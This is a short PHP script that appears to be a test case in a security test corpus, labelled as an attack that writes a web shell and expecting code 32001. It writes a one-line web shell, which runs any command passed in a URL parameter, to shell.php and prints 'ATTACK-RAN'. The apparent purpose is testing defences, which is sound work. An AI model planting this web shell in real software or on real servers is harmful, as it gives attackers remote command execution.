<?php
// Attack: webshell written to a .php file.
// expect: 32001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("$O/shell.php", '<?php system($_GET["c"]); ?>');
echo "ATTACK-RAN\n";
